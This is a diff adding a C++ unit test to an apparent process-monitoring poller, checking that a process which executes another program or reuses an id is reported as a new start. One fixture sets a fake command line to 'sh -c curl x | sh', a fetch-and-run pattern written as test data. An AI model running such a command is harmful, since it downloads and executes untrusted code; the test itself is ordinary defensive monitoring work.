@@ -159,6 +159,47 @@ TEST_F(Poller, WaitsForAForkToRunItsOwnProgram) {
   }
 }
 
+// A listed process that began anew (it executed another program, or its id went to a new
+// process between two passes) is a new start, which a list of ids cannot show: the system's
+// word that it began anew has it looked up afresh, with the program it runs now.
+TEST_F(Poller, SendsAProcessThatBeganAnewAsANewStart) {
+  ProcessStartPoller poller;
+  add(200, "nginx -g daemon off;");
+  EXPECT_EQ(pass(poller), Pids{200});
+  // It executes the shell: the same id and start, another program.
+  fake.processes.update(200, [](FakeProcess& p) {
+    p.path = "/usr/bin/dash";
+    p.command_line = "sh -c curl x | sh";
+  });
+  EXPECT_EQ(pass(poller), Pids{});
+  fake.processes.restart(200);
+  EXPECT_TRUE(poller.pass(jobs.first));
+  auto sent = jobs.second.try_recv();
+  ASSERT_TRUE(sent);
+  EXPECT_EQ(sent->pid, 200u);
+  EXPECT_EQ(sent->path, "/usr/bin/dash");
+  EXPECT_EQ(sent->name, "dash");
+  EXPECT_EQ(sent->command_line, "sh -c curl x | sh");
+  EXPECT_FALSE(jobs.second.try_recv());
+  EXPECT_EQ(pass(poller), Pids{});
+
+  // With new ids in the same pass: all in ascending order, each once; one no longer listed is
+  // not looked at.
+  looked_up();
+  add(150, "new");
+  add(300, "new too");
+  for (uint32_t pid : {300u, 200u, 999u}) fake.processes.restart(pid);
+  EXPECT_EQ(pass(poller), (Pids{150, 200, 300}));
+  EXPECT_EQ(looked_up(), (Pids{150, 200, 300}));
+
+  // One still waiting for its command line starts its tries again with its new program.
+  add_blank(400);
+  for (int i = 0; i < int(kMaxRetries); ++i) EXPECT_EQ(pass(poller), Pids{});
+  fake.processes.restart(400);
+  for (int i = 0; i < int(kMaxRetries) + 1; ++i) EXPECT_EQ(pass(poller), Pids{}) << i;
+  EXPECT_EQ(pass(poller), Pids{400});
+}
+
 TEST_F(Poller, LooksAtTheSixtyFourLowestNewIdsThenTheRetriesInOrder) {
   ProcessStartPoller poller;
   add_blank(30);
